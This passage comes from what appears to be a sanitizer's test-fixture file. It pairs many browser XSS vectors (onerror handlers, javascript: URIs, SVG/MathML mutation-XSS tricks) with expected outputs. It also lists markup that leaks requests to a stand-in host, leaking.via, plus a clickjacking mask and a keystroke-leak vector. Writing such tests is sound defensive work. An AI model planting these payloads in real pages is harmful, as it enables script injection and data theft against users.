    '<div id="78"><?xml-stylesheet type="text/xsl" href="#"?><img xmlns="x-schema:test.xdr"/>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="79"><object allowscriptaccess="always" data="x"></o',
    '<div id="79"><object allowscriptaccess="always" data="x"></object>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="80"><style>*{x:ｅｘｐｒｅｓｓｉｏｎ(alert(80))}</style>//["\'`',
    '<div id="80"><style>*{x:ｅｘｐｒｅｓｓｉｏｎ(alert(80))}</style>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="81"><x xmlns:xlink="http://www.w3.org/1999/xlink" x',
    '<div id="81"><x xmlns:xlink="http://www.w3.org/1999/xlink" xlink:actuate="onLoad" xlink:href="javascript:alert(81)" xlink:type="simple"/>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="82"><?xml-stylesheet type="text/css" href="data:,*%',
    '<div id="82"><?xml-stylesheet type="text/css" href="data:,*%7bx:expression(write(2));%7d"?>//["\'`-->]]>]</div><div id="83"><x:template xmlns:x="http://www.wapforum.org/2001/wml"  x:ontimer="$(x:unesc)j$(y:escape)a$(z:noecs)v$(x)a$(y)s$(z)cript$x:alert(83)"><x:timer value="1"/></x:template>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="84"><x xmlns:ev="http://www.w3.org/2001/xml-events"',
    '<div id="84"><x xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load" ev:handler="javascript:alert(84)//#x"/>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="85"><x xmlns:ev="http://www.w3.org/2001/xml-events"',
    '<div id="85"><x xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load" ev:handler="test.evt#x"/>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="86"><body oninput=alert(86)><input autofocus>//["\'`',
    '<div id="86"><body oninput=alert(86)><input autofocus>//["\'`-->]]>]</div><div id="87"><svg xmlns="http://www.w3.org/2000/svg">\n<a xmlns:xlink="http://www.w3.org/1999/xlink" xlink:href="javascript:alert(87)"><rect width="1000" height="1000" fill="white"/></a>\n</svg>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="89"><svg xmlns="http://www.w3.org/2000/svg"> <set a',
    '<div id="89"><svg xmlns="http://www.w3.org/2000/svg">\n<set attributeName="onmouseover" to="alert(89)"/>\n<animate attributeName="onunload" to="alert(89)"/>\n</svg>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="90"><!-- Up to Opera 10.63 --> <div style=content:u',
    '<div id="90"><!-- Up to Opera 10.63 -->\n<div style=content:url(test2.svg)></div>\n\n<!-- Up to Opera 11.64 - see link below -->\n\n<!-- Up to Opera 12.x -->\n<div style="background:url(test5.svg)">PRESS ENTER</div>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="91">[A] <? foo="><script>alert(91)</script>"> <! fo',
    '<div id="91">[A]\n<? foo="><script>alert(91)</script>">\n<! foo="><script>alert(91)</script>">\n</ foo="><script>alert(91)</script>">\n[B]\n<? foo="><x foo=\'?><script>alert(91)</script>\'>">\n[C]\n<! foo="[[[x]]"><x foo="]foo><script>alert(91)</script>">\n[D]\n<% foo><x foo="%><script>alert(91)</script>">//["\'`-->]]>]</div>',
  ],
  [
    '<div id="92"><div style="background:url(http://foo.f/f oo/;c',
    '<div id="92"><div style="background:url(http://foo.f/f oo/;color:red/*/foo.jpg);">X</div>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="93"><div style="list-style:url(http://foo.f)\u0010url(ja',
    '<div id="93"><div style="list-style:url(http://foo.f)\u0010url(javascript:alert(93));">X</div>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="94"><svg xmlns="http://www.w3.org/2000/svg"> <handl',
    '<div id="94"><svg xmlns="http://www.w3.org/2000/svg">\n<handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">alert(94)</handler>\n</svg>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="95"><svg xmlns="http://www.w3.org/2000/svg" xmlns:x',
    '<div id="95"><svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink">\n<feImage>\n<set attributeName="xlink:href" to="data:image/svg+xml;charset=utf-8;base64,\nPHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciPjxzY3JpcHQ%2BYWxlcnQoMSk8L3NjcmlwdD48L3N2Zz4NCg%3D%3D"/>\n</feImage>\n</svg>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="96"><iframe src=mhtml:http://html5sec.org/test.html',
    '<div id="96"><iframe src=mhtml:http://html5sec.org/test.html!xss.html></iframe>\n<iframe src=mhtml:http://html5sec.org/test.gif!xss.html></iframe>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="97"><!-- IE 5-9 --> <div id=d><x xmlns="><iframe on',
    "<div id=\"97\"><!-- IE 5-9 -->\n<div id=d><x xmlns=\"><iframe onload=alert(97)\"></div>\n<script>d.innerHTML+='';</script>\n<!-- IE 10 in IE5-9 Standards mode -->\n<div id=d><x xmlns='\"><iframe onload=alert(2)//'></div>\n<script>d.innerHTML+='';</script>//[\"'`-->]]>]</div>",
  ],
  [
    '<div id="98"><div id=d><div style="font-family:\'sans\u0017\u0002F\u0002A\u0012\u0002A',
    '<div id="98"><div id=d><div style="font-family:\'sans\u0017\u0002F\u0002A\u0012\u0002A\u0002F\u0003B color\u0003Ared\u0003B\'">X</div></div>\n<script>with(document.getElementById("d"))innerHTML=innerHTML</script>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="99">XXX<style> *{color:gre/**/en !/**/important} /',
    '<div id="99">XXX<style>\n\n*{color:gre/**/en !/**/important} /* IE 6-9 Standards mode */\n\n<!--\n--><!--*{color:red}   /* all UA */\n\n*{background:url(xx //**/\red/*)} /* IE 6-7 Standards mode */\n\n</style>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="102"><img src="x` `<script>alert(102)</script>"` `>',
    '<div id="102"><img src="x` `<script>alert(102)</script>"` `>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="103"><script>history.pushState(0,0,\'/i/am/somewhere',
    '<div id="103"><script>history.pushState(0,0,\'/i/am/somewhere_else\');</script>//["\'`-->]]>]</div><div id="104"><svg xmlns="http://www.w3.org/2000/svg" id="foo">\n<x xmlns="http://www.w3.org/2001/xml-events" event="load" observer="foo" handler="data:image/svg+xml,%3Csvg%20xmlns%3D%22http%3A%2F%2Fwww.w3.org%2F2000%2Fsvg%22%3E%0A%3Chandler%20xml%3Aid%3D%22bar%22%20type%3D%22application%2Fecmascript%22%3E alert(104) %3C%2Fhandler%3E%0A%3C%2Fsvg%3E%0A#bar"/>\n</svg>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="105"><iframe src="data:image/svg-xml,%1F%8B%08%00%0',
    '<div id="105"><iframe src="data:image/svg-xml,%1F%8B%08%00%00%00%00%00%02%03%B3)N.%CA%2C(Q%A8%C8%CD%C9%2B%B6U%CA())%B0%D2%D7%2F%2F%2F%D7%2B7%D6%CB%2FJ%D77%B4%B4%B4%D4%AF%C8(%C9%CDQ%B2K%CCI-*%D10%D4%B4%D1%87%E8%B2%03"></iframe>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="106"><img src onerror /" \'"= alt=alert(106)//">//["',
    '<div id="106"><img src onerror /" \'"= alt=alert(106)//">//["\'`-->]]>]</div>',
  ],
  [
    '<div id="107"><title onpropertychange=alert(107)></title><ti',
    '<div id="107"><title onpropertychange=alert(107)></title><title title=></title>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="108"><!-- IE 5-8 standards mode --> <a href=http://',
    '<div id="108"><!-- IE 5-8 standards mode -->\n<a href=http://foo.bar/#x=`y></a><img alt="`><img src=xx onerror=alert(108)></a>">\n<!-- IE 5-9 standards mode -->\n<!a foo=x=`y><img alt="`><img src=xx onerror=alert(2)//">\n<?a foo=x=`y><img alt="`><img src=xx onerror=alert(3)//">//["\'`-->]]>]</div>',
  ],
  [
    '<div id="109"><svg xmlns="http://www.w3.org/2000/svg"> <a id',
    '<div id="109"><svg xmlns="http://www.w3.org/2000/svg">\n<a id="x"><rect fill="white" width="1000" height="1000"/></a>\n<rect  fill="white" style="clip-path:url(test3.svg#a);fill:url(#b);filter:url(#c);marker:url(#d);mask:url(#e);stroke:url(#f);"/>\n</svg>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="110"><svg xmlns="http://www.w3.org/2000/svg"> <path',
    '<div id="110"><svg xmlns="http://www.w3.org/2000/svg">\n<path d="M0,0" style="marker-start:url(test4.svg#a)"/>\n</svg>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="111"><div style="background:url(/f#[a]oo/;color:red',
    '<div id="111"><div style="background:url(/f#[a]oo/;color:red/*/foo.jpg);">X</div>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="112"><div style="font-family:foo{bar;background:url',
    '<div id="112"><div style="font-family:foo{bar;background:url(http://foo.f/oo};color:red/*/foo.jpg);">X</div>//["\'`-->]]>]</div><div id="113"><div id="x">XXX</div>\n<style>\n\n#x{font-family:foo[bar;color:green;}\n\n#y];color:red;{}\n\n</style>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="114"><x style="background:url(\'x[a];color:red;/*\')"',
    '<div id="114"><x style="background:url(\'x[a];color:red;/*\')">XXX</x>//["\'`-->]]>]</div><div id="115"><!--[if]><script>alert(115)</script -->\n<!--[if<img src=x onerror=alert(2)//]> -->//["\'`-->]]>]</div>',
  ],
  [
    'XML',
    '<div id="116"><div id="x">x</div>\n<xml:namespace prefix="t">\n<import namespace="t" implementation="#default#time2">\n<t:set attributeName="innerHTML" targetElement="x" to="<img\u000bsrc=x\u000bonerror\u000b=alert(116)>">//["\'`-->]]>]</div>',
  ],
  [
    'iframe',
    '<div id="117"><a href="http://attacker.org">\n    <iframe src="http://example.org/"></iframe>\n</a>//["\'`-->]]>]</div>',
  ],
  [
    'Drag & drop',
    '<div id="118"><div draggable="true" ondragstart="event.dataTransfer.setData(\'text/plain\',\'malicious code\');">\n    <h1>Drop me</h1>\n</div>\n<iframe src="http://www.example.org/dropHere.html"></iframe>//["\'`-->]]>]</div>',
  ],
  [
    'view-source',
    '<div id="119"><iframe src="view-source:http://www.example.org/" frameborder="0" style="width:400px;height:180px"></iframe>',
  ],
  [
    '<textarea type="text" cols="50" rows="10"></textarea>//["\'`-',
    '<textarea type="text" cols="50" rows="10"></textarea>//["\'`-->]]>]</div>',
  ],
  [
    'window.open',
    '<div id="120"><script>\nfunction makePopups(){\n    for (i=1;i<6;i++) {\n        window.open(\'popup.html\',\'spam\'+i,\'width=50,height=50\');\n    }\n}\n</script>\n<body>\n<a href="#" onclick="makePopups()">Spam</a>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="121"><html xmlns="http://www.w3.org/1999/xhtml" xml',
    '<div id="121"><html xmlns="http://www.w3.org/1999/xhtml"\nxmlns:svg="http://www.w3.org/2000/svg">\n<body style="background:gray">\n<iframe src="http://example.com/" style="width:800px; height:350px; border:none; mask: url(#maskForClickjacking);"/>\n<svg:svg>\n<svg:mask id="maskForClickjacking" maskUnits="objectBoundingBox" maskContentUnits="objectBoundingBox">\n    <svg:rect x="0.0" y="0.0" width="0.373" height="0.3" fill="white"/>\n    <svg:circle cx="0.45" cy="0.7" r="0.075" fill="white"/>\n</svg:mask>\n</svg:svg>\n</body>\n</html>//["\'`-->]]>]</div>',
  ],
  [
    'iframe (sandboxed)',
    '<div id="122"><iframe sandbox="allow-same-origin allow-forms allow-scripts" src="http://example.org/"></iframe>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="123"><span class=foo>Some text</span> <a class=bar',
    '<div id="123"><span class=foo>Some text</span>\n<a class=bar href="http://www.example.org">www.example.org</a>\n<script src="http://code.jquery.com/jquery-1.4.4.js"></script>\n<script>\n$("span.foo").click(function() {\nalert(\'foo\');\n$("a.bar").click();\n});\n$("a.bar").click(function() {\nalert(\'bar\');\nlocation="http://html5sec.org";\n});\n</script>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="124"><script src="/example.com oo.js"></script> //',
    '<div id="124"><script src="/example.com\foo.js"></script> // Safari 5.0, Chrome 9, 10\n<script src="\\example.com\foo.js"></script> // Safari 5.0//["\'`-->]]>]</div>',
  ],
  [
    '<div id="125"><?xml version="1.0"?><?xml-stylesheet type="te',
    '<div id="125"><?xml version="1.0"?><?xml-stylesheet type="text/xml" href="#stylesheet"?><!DOCTYPE doc [<!ATTLIST xsl:stylesheet  id    ID    #REQUIRED>]><svg xmlns="http://www.w3.org/2000/svg">    <xsl:stylesheet id="stylesheet" version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform">        <xsl:template match="/">            <iframe xmlns="http://www.w3.org/1999/xhtml" src="javascript:alert(125)"></iframe>        </xsl:template>    </xsl:stylesheet>    <circle fill="red" r="40"></circle></svg>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="126"><object id="x" classid="clsid:CB927D12-4FF7-4a',
    '<div id="126"><object id="x" classid="clsid:CB927D12-4FF7-4a9e-A169-56E4B8A75598"></object>\n<object classid="clsid:02BF25D5-8C17-4B23-BC80-D3488ABDDC6B" onqt_error="alert(126)" style="behavior:url(#x);"><param name=postdomevents /></object>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="127"><svg xmlns="http://www.w3.org/2000/svg" id="x"',
    '<div id="127"><svg xmlns="http://www.w3.org/2000/svg" id="x">\n<listener event="load" handler="#y" xmlns="http://www.w3.org/2001/xml-events" observer="x"/>\n<handler id="y">alert(127)</handler>\n</svg>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="128"><svg><style><img/src=x onerror=alert(128)// </',
    '<div id="128"><svg><style><img/src=x onerror=alert(128)// </b>//["\'`-->]]>]</div>',
  ],
  [
    'Inline SVG (data-uri)',
    '<div id="129"><svg><image style=\'filter:url("data:image/svg+xml,<svg xmlns=%22http://www.w3.org/2000/svg%22><script>parent.alert(129)</script></svg>")\'>\n<!--\nSame effect with\n<image filter=\'...\'>\n-->\n</svg>//["\'`-->]]>]</div>',
  ],
  [
    'MathML',
    '<div id="130"><math href="javascript:alert(130)">CLICKME</math>\n<math>\n<!-- up to FF 13 -->\n<maction actiontype="statusline#http://google.com" xlink:href="javascript:alert(2)">CLICKME</maction>\n\n<!-- FF 14+ -->\n<maction actiontype="statusline" xlink:href="javascript:alert(3)">CLICKME<mtext>http://http://google.com</mtext></maction>\n</math>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="132"><!doctype html> <form> <label>type a,b,c,d - w',
    '<div id="132"><!doctype html>\n<form>\n<label>type a,b,c,d - watch the network tab/traffic (JS is off, latest NoScript)</label>\n<br>\n<input name="secret" type="password">\n</form>\n<!-- injection --><svg height="50px">\n<image xmlns:xlink="http://www.w3.org/1999/xlink">\n<set attributeName="xlink:href" begin="accessKey(a)" to="//example.com/?a" />\n<set attributeName="xlink:href" begin="accessKey(b)" to="//example.com/?b" />\n<set attributeName="xlink:href" begin="accessKey(c)" to="//example.com/?c" />\n<set attributeName="xlink:href" begin="accessKey(d)" to="//example.com/?d" />\n</image>\n</svg>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="133"><!-- `<img/src=xxx onerror=alert(133)//--!>//[',
    '<div id="133"><!-- `<img/src=xxx onerror=alert(133)//--!>//["\'`-->]]>]</div>',
  ],
  [
    'XMP',
    "<div id=\"134\"><xmp>\n<%\n</xmp>\n<img alt='%></xmp><img src=xx onerror=alert(134)//'>\n\n<script>\nx='<%'\n</script> %>/\nalert(2)\n</script>\n\nXXX\n<style>\n*['<!--']{}\n</style>\n-->{}\n*{color:red}</style>//[\"'`-->]]>]</div>",
  ],
  [
    'SVG',
    '<div id="135"><?xml-stylesheet type="text/xsl" href="#" ?>\n<stylesheet xmlns="http://www.w3.org/TR/WD-xsl">\n<template match="/">\n<eval>new ActiveXObject(\'htmlfile\').parentWindow.alert(135)</eval>\n<if expr="new ActiveXObject(\'htmlfile\').parentWindow.alert(2)"></if>\n</template>\n</stylesheet>//["\'`-->]]>]</div>',
  ],
  [
    '<div id="136"><form action="x" method="post"> <input name="u',
    '<div id="136"><form action="x" method="post">\n<input name="username" value="admin" />\n<input name="password" type="password" value="secret" />\n<input name="injected" value="injected" dirname="password" />\n<input type="submit">\n</form>//["\'`-->]]>]</div>',
  ],
  [
    'SVG',
    '<div id="137"><svg>\n<a xmlns:xlink="http://www.w3.org/1999/xlink" xlink:href="?">\n<circle r="400"></circle>\n<animate attributeName="xlink:href" begin="0" from="javascript:alert(137)" to="&" />\n</a>//["\'`-->]]>]</div>',
  ],
  ['DOM clobbering: submit', '<input name=submit>123'],
  ['DOM clobbering: acceptCharset', '<input name=acceptCharset>123'],
  ['DOM clobbering: hasChildNodes', '<form><input name=hasChildNodes>'],
  [
    'Testing support for sizes and srcset',
    '<img src="small.jpg" srcset="medium.jpg 1000w, large.jpg 2000w">',
  ],
  ['Testing support for inert', '<div inert></div>'],
  [
    'Tests against mXSS behavior with SVG in Chrome 77 and alike 1/2',
    '<svg></p><textarea><title><style></textarea><img src=x onerror=alert(1)></style></title></svg>',
  ],
  [
    'Tests against mXSS behavior with SVG in Chrome 77 and alike 2/2',
    '<svg></p><title><a id="</title><img src=x onerror=alert()>"></textarea></svg>',
  ],
  [
    'Tests against mXSS behavior with MathML in Chrome 77 and alike',
    '<math></p><textarea><mi><style></textarea><img src=x onerror=alert(1)></mi></math>',
  ],
  [
    'Tests against mXSS behavior with SVG Templates in Chrome 77 and alike',
    '<svg></p><title><template><style></title><img src=x onerror=alert(1)>',
  ],
  [
    'Tests against mXSS behavior with MathML Templates in Chrome 77 and alike',
    '<math></br><textarea><mtext><template><style></textarea><img src=x onerror=alert(1)>',
  ],
  [
    'Fixed an exception coming from missing clobbering protection',
    '<form><input name=namespaceURI>',
  ],
  [
    'Tests against mXSS behavior with embedded MathML/SVG',
    '<svg></p><math><title><style><img src=x onerror=alert(1)></style></title>',
  ],
  [
    'Tests against attribute-based mXSS behavior 1/3',
    '<svg><p><style><g title="</style><img src=x onerror=alert(1)>">',
  ],
  [
    'Tests against attribute-based mXSS behavior 2/3',
    '<svg><foreignobject><p><style><p title="</style><iframe onload&#x3d;alert(1)<!--"></style>',
  ],
  [
    'Tests against attribute-based mXSS behavior 3/3',
    '<math><annotation-xml encoding="text/html"><p><style><p title="</style><iframe onload&#x3d;alert(1)<!--"></style>',
  ],
  [
    'Tests against removal-based mXSS behavior 1/2',
    "<xmp><svg><b><style><b title='</style><img>'>",
  ],
  [
    'Tests against removal-based mXSS behavior 2/2',
    "<noembed><svg><b><style><b title='</style><img>'>",
  ],
  [
    'Tests against nesting-based mXSS behavior 1/5',
    '<form><math><mtext></form><form><mglyph><style><img src=x onerror=alert(1)>',
  ],
  [
    'Tests against nesting-based mXSS behavior 2/5',
    '<math><mtext><table><mglyph><style><math href=javascript:alert(1)>CLICKME</math>',
  ],
  [
    'Tests against nesting-based mXSS behavior 3/5',
    '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=alert(1)&gt;">',
  ],
  [
    'Tests against nesting-based mXSS behavior 4/5',
    '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=alert(1) src>">',
  ],
  [
    'Tests against nesting-based mXSS behavior 5/5',
    '<math><mtext><table><mglyph><svg><mtext><style><path id="</style><img onerror=alert(1) src>">',
  ],
  [
    'Tests against additional problems regarding HTML inside MathML 1/2',
    '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=\'alert(1)\'>"></style></h1>',
  ],
  ['Tests against additional problems regarding HTML inside MathML 2/2', '<!-- more soon -->'],
  [
    'Test against fake-element-based namepsace-confusion abusing mXSS attacks 1/2',
    'a<svg><xss><desc><noscript>&lt;/noscript>&lt;/desc>&lt;s>&lt/s>&lt;style>&lt;a title="&lt;/style>&lt;img src onerror=alert(1)>">',
  ],
  [
    'Test against fake-element-based namepsace-confusion abusing mXSS attacks 2/2',
    "<math><mtext><option><FAKEFAKE><option></option><mglyph><svg><mtext><style><a title=\"</style><img src='#' onerror='alert(1)'>\">",
  ],
  ['Tests against proper handling of leading whitespaces', ' '],
  ['Tests against proper handling of empty MathML containers', '<div><math></math></div>'],
  [
    'Tests against proper handling of is attributes (which cannot be removed)',
    '<b is="foo">bar</b>',
  ],
  [
    'Tests against removal of templates inside select elements',
    '<select><template><img src=x onerror=alert(1)></template></select>',
  ],
  [
    'Testing support for search',
    '<header><h1>Movie website</h1><search><form action="./search/"><label for="movie">Find a Movie</label><input type="search" id="movie" name="q" /><button type="submit">Search</button></form></search></header>',
  ],
  [
    "Does not remove the SVG 'mask-type' attribute",
    '<svg viewBox="0 0 100 100" xmlns="http://www.w3.org/2000/svg"><mask id="a" mask-type="alpha"><rect width="100%" height="100%" fill="rgb(10% 10% 10% / 0.4)"></rect><circle cx="50" cy="50" r="35" fill="rgb(90% 90% 90% / 0.6)"></circle></mask><rect width="45" height="45" fill="red" mask="url(#a)"></rect></svg>',
  ],
  [
    'Testing support for command and commandfor',
    '<button command="show-modal" commandfor="dialog">Show Modal</button>',
  ],
  [
    'Testing support for popovertarget and popovertargetaction',
    '<button popovertargetaction="show" popovertarget="popover">Show Popover</button>',
  ],
  ['Testing support for selectedcontent', '<selectedcontent></selectedcontent>'],
];

/** [what it would leak to, markup] */
export const HTML_LEAKS: [string, string][] = [
  [
    'html-manifest',
    '<html xmlns="http://www.w3.org/1999/xhtml" manifest="https://leaking.via/html-manifest">',
  ],
  ['head-profile', '<head profile="https://leaking.via/head-profile">'],
  ['base-href', '<base href="https://leaking.via/base-href/">'],
  [
    'import-implementation',
    '<?IMPORT namespace="myNS" implementation="https://leaking.via/import-implementation" ?>',
  ],
  [
    'import-implementation-2',
    '<IMPORT namespace="myNS" implementation="https://leaking.via/import-implementation-2" />',
  ],
  [
    'meta-refresh',
    '<meta http-equiv="refresh" content="10; url=https://leaking.via/meta-refresh">',
  ],
  [
    'meta-csp-report-uri',
    '<meta http-equiv="Content-Security-Policy" content="script-src \'self\'; report-uri https://leaking.via/meta-csp-report-uri">',
  ],
  [
    'meta-csp-report-uri-2',
    '<meta http-equiv="Content-Security-Policy-Report-Only" content="script-src \'self\'; report-uri https://leaking.via/meta-csp-report-uri-2">',
  ],
  [
    'meta-name-copyright-reading-view',
    '<meta name="copyright" content="<img src=\'https://leaking.via/meta-name-copyright-reading-view\'>">',
  ],
  [
    'meta-name-displaydate-reading-view',
    '<meta name="displaydate" content="<img src=\'https://leaking.via/meta-name-displaydate-reading-view\'>">',
  ],
  [
    'meta-property-reading-view',
    '<meta property="og:site_name" content="<img src=\'https://leaking.via/meta-property-reading-view\'>">',
  ],
  [
    'meta-property-al-web-url',
    '<meta property="al:web:url" content="https://leaking.via/meta-property-al-web-url">',
  ],
  [
    'meta-name-msa-config',
    '<meta name="msapplication-config" content="https://leaking.via/meta-name-msa-config">',
  ],
  [
    'meta-name-msa-badge',
    '<meta name="msapplication-badge" content="frequency=30; polling-uri=https://leaking.via/meta-name-msa-badge">',
  ],
  [
    'meta-name-msa-notification',
    '<meta name="msapplication-notification" content="frequency=60;polling-uri=https://leaking.via/meta-name-msa-notification">',
  ],
  [
    'meta-name-msa-logo-1',
    '<meta name="msapplication-square150x150logo" content="https://leaking.via/meta-name-msa-logo-1">',
  ],
  [
    'meta-name-msa-logo-2',
    '<meta name="msapplication-square310x310logo" content="https://leaking.via/meta-name-msa-logo-2">',
  ],
  [
    'meta-name-msa-logo-3',
    '<meta name="msapplication-square70x70logo" content="https://leaking.via/meta-name-msa-logo-3">',
  ],
  [
    'meta-name-msa-logo-4',
    '<meta name="msapplication-wide310x150logo" content="https://leaking.via/meta-name-msa-logo-4">',
  ],
  [
    'meta-name-msa-task, meta-name-msa-task-icon',
    '<meta name="msapplication-task" content="name=Leak;action-uri=https://leaking.via/meta-name-msa-task;icon-uri=https://leaking.via/meta-name-msa-task-icon">',
  ],
  [
    'meta-name-msa-tile-image',
    '<meta name="msapplication-TileImage" content="https://leaking.via/meta-name-msa-tile-image">',
  ],
  [
    'conditional-comment-1',
    '<!--[if true]>\n<link href="https://leaking.via/conditional-comment-1" rel="stylesheet">\n<![endif]-->',
  ],
  ['link-stylesheet', '<link rel="stylesheet" href="https://leaking.via/link-stylesheet" />'],
  ['link-icon', '<link rel="icon" href="https://leaking.via/link-icon" />'],
  ['link-canonical', '<link rel="canonical" href="https://leaking.via/link-canonical" />'],
  [
    'link-shortcut-icon',
    '<link rel="shortcut icon" href="https://leaking.via/link-shortcut-icon" />',
  ],
  ['link-import', '<link rel="import" href="https://leaking.via/link-import" />'],
  ['link-dns-prefetch', '<link rel="dns-prefetch" href="https://leaking.via/link-dns-prefetch" />'],
  ['link-preconnect', '<link rel="preconnect" href="https://leaking.via/link-preconnect">'],
  ['link-prefetch', '<link rel="prefetch" href="https://leaking.via/link-prefetch" />'],
  ['link-preload', '<link rel="preload" href="https://leaking.via/link-preload" />'],
  ['link-prerender', '<link rel="prerender" href="https://leaking.via/link-prerender" />'],
  [
    'link-modulepreload',
    '<link rel="modulepreload" href="https://leaking.via/link-modulepreload" />',
  ],
  [
    'link-preload-as-fetch',
    '<link rel="preload" as="fetch" href="https://leaking.via/link-preload-as-fetch" />',
  ],
  [
    'link-preload-as-font',
    '<link rel="preload" as="font" href="https://leaking.via/link-preload-as-font" />',
  ],
  [
    'link-preload-as-image',
    '<link rel="preload" as="image" href="https://leaking.via/link-preload-as-image" />',
  ],
  [
    'link-preload-imagesrcset',
    '<link rel="preload" as="image" imagesrcset=",,,,,https://leaking.via/link-preload-imagesrcset" />',
  ],
  [
    'link-preload-as-style',
    '<link rel="preload" as="style" href="https://leaking.via/link-preload-as-style" />',
  ],
  [
    'link-preload-as-script',
    '<link rel="preload" as="script" href="https://leaking.via/link-preload-as-script" />',
  ],
  [
    'link-preload-as-track',
    '<link rel="preload" as="track" href="https://leaking.via/link-preload-as-track" />',
  ],
  ['link-search', '<link rel="search" href="https://leaking.via/link-search" />'],
  ['link-alternate', '<link rel="alternate" href="https://leaking.via/link-alternate" />'],
  [
    'link-alternate-atom',
    '<link rel="alternate" type="application/atom+xml" href="https://leaking.via/link-alternate-atom" />',
  ],
  [
    'link-alternate-stylesheet',
    '<link rel="alternate stylesheet" href="https://leaking.via/link-alternate-stylesheet" />',
  ],
  ['link-amphtml', '<link rel="amphtml" href="https://leaking.via/link-amphtml">'],
  ['link-appendix', '<link rel="appendix" href="https://leaking.via/link-appendix" />'],
  [
    'link-apple-touch-icon-precomposed',
    '<link rel="apple-touch-icon-precomposed" href="https://leaking.via/link-apple-touch-icon-precomposed">',
  ],
  [
    'link-apple-touch-icon',
    '<link rel="apple-touch-icon" href="https://leaking.via/link-apple-touch-icon">',
  ],
  [
    'link-apple-touch-startup-image',
    '<link rel="apple-touch-startup-image" href="https://leaking.via/link-apple-touch-startup-image">',
  ],
  ['link-archives', '<link rel="archives" href="https://leaking.via/link-archives" />'],
  ['link-author', '<link rel="author" href="https://leaking.via/link-author" />'],
  ['link-bookmark', '<link rel="bookmark" href="https://leaking.via/link-bookmark" />'],
  ['link-canonical', '<link rel="canonical" href="https://leaking.via/link-canonical">'],
  ['link-chapter', '<link rel="chapter" href="https://leaking.via/link-chapter" />'],
  [
    'link-chrome-webstore-item',
    '<link rel="chrome-webstore-item" href="https://leaking.via/link-chrome-webstore-item">',
  ],
  ['link-contents', '<link rel="contents" href="https://leaking.via/link-contents" />'],
  ['link-copyright', '<link rel="copyright" href="https://leaking.via/link-copyright" />'],
  [
    'link-entry-content',
    '<link rel="entry-content" href="https://leaking.via/link-entry-content" />',
  ],
  ['link-external', '<link rel="external" href="https://leaking.via/link-external" />'],
  ['link-feedurl', '<link rel="feedurl" href="https://leaking.via/link-feedurl" />'],
  ['link-first', '<link rel="first" href="https://leaking.via/link-first" />'],
  ['link-glossary', '<link rel="glossary" href="https://leaking.via/link-glossary" />'],
  ['link-help', '<link rel="help" href="https://leaking.via/link-help" />'],
  ['link-index', '<link rel="index" href="https://leaking.via/link-index" />'],
  ['link-last', '<link rel="last" href="https://leaking.via/link-last" />'],
  ['link-manifest', '<link rel="manifest" href="https://leaking.via/link-manifest" />'],
  [
    'link-mask-icon',
    '<link rel="mask-icon" href="https://leaking.via/link-mask-icon" color="red">',
  ],
  ['link-next', '<link rel="next" href="https://leaking.via/link-next" />'],
  ['link-offline', '<link rel="offline" href="https://leaking.via/link-offline" />'],
  ['link-P3Pv1', '<link rel="P3Pv1" href="https://leaking.via/link-P3Pv1">'],
  ['link-pingback', '<link rel="pingback" href="https://leaking.via/link-pingback" />'],
  ['link-prev', '<link rel="prev" href="https://leaking.via/link-prev" />'],
  ['link-publisher', '<link rel="publisher" href="https://leaking.via/link-publisher">'],
  [
    'link-search-2',
    '<link rel="search" type="application/opensearchdescription+xml" href="https://leaking.via/link-search-2" title="Search" />',
  ],
  ['link-sidebar', '<link rel="sidebar" href="https://leaking.via/link-sidebar" />'],
  ['link-start', '<link rel="start" href="https://leaking.via/link-start" />'],
  ['link-section', '<link rel="section" href="https://leaking.via/link-section" />'],
  ['link-subsection', '<link rel="subsection" href="https://leaking.via/link-subsection" />'],
  ['link-subresource', '<link rel="subresource" href="https://leaking.via/link-subresource">'],
  ['link-tag', '<link rel="tag" href="https://leaking.via/link-tag" />'],
  ['link-up', '<link rel="up" href="https://leaking.via/link-up" />'],
  ['body-background', '<body background="https://leaking.via/body-background">'],
  ['a-ping', '<a ping="https://leaking.via/a-ping" href="#">You have to click me</a>'],
  [
    'a-attributionsrc',
    '<a attributionsrc="foo bar https://leaking.via/a-attributionsrc" href="#">You have to click me</a>',
  ],
  [
